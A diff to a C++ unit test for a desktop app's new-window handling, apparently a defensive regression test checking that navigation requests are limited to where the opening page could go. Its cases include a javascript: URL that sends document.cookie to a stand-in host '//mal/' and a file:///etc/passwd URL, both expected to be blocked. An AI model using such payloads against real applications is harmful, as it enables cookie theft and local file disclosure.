@@ -6,14 +6,16 @@
 #include "fake_shell.hpp"
 #include "new_windows.hpp"
 #include "page_script.hpp"
+#include "window_label.hpp"
 
 namespace {
 
 using State = shell::detail::AppState;
 
-shell::NewWindowRequest request_for(const std::string& address) {
+shell::NewWindowRequest request_for(const std::string& address,
+                                    const std::string& opener = "http://servidor/tela") {
   return {shell::Url::parse(address).value(), std::nullopt, std::nullopt,
-          std::make_shared<shell::detail::RequestState>()};
+          std::make_shared<shell::detail::RequestState>(), opener};
 }
 
 }  // namespace
@@ -137,4 +139,36 @@ TEST(NewWindow, WindowsOpenedFromANewWindowFollowTheSameRules) {
   EXPECT_EQ(shell.state->calls,
             (std::vector<std::string>{"jgrade navigate http://servidor/grade?canal=3",
                                       "jgrade show", "jgrade focus"}));
+}
+
+TEST(NewWindow, AnOpenWindowGoesOnlyWhereTheAskingPageCouldGo) {
+  const std::string start_page = "orvane://app.localhost/index.html";
+  struct Case {
+    const char* address;
+    std::string opener;
+    bool followed;
+  };
+  const Case cases[] = {
+      {"http://outro:8080/", "http://servidor/tela", true},
+      {"https://outro/", "http://servidor/tela", true},
+      {"orvane://app.localhost/index.html?x=1", start_page, true},
+      // Once ran in the page of another server that the window "j" showed.
+      {"javascript:/-/?fetch('//mal/'+document.cookie):0", "http://servidor/tela", false},
+      {"javascript:/-/?0:1", start_page, false},
+      {"file:///etc/passwd", "http://servidor/tela", false},
+      {"orvane://app.localhost/index.html?x=1", "http://servidor/tela", false},
+      {"orvane://app.localhost/index.html?x=1", "", false},
+      {"data:text/html,<b>x</b>", "http://servidor/tela", false},
+      {"blob:http://servidor/5a1e", "http://servidor/tela", false},
+  };
+  for (const auto& c : cases) {
+    FakeShell shell;
+    auto request = request_for(c.address, c.opener);
+    const std::string label = orvane::window_label(request.url);
+    shell.state->open(label);
+    EXPECT_FALSE(orvane::handle_new_window(shell.app, request).created) << c.address;
+    std::vector<std::string> expected{label + " show", label + " focus"};
+    if (c.followed) expected.insert(expected.begin(), label + " navigate " + c.address);
+    EXPECT_EQ(shell.state->calls, expected) << c.address << " from " << c.opener;
+  }
 }
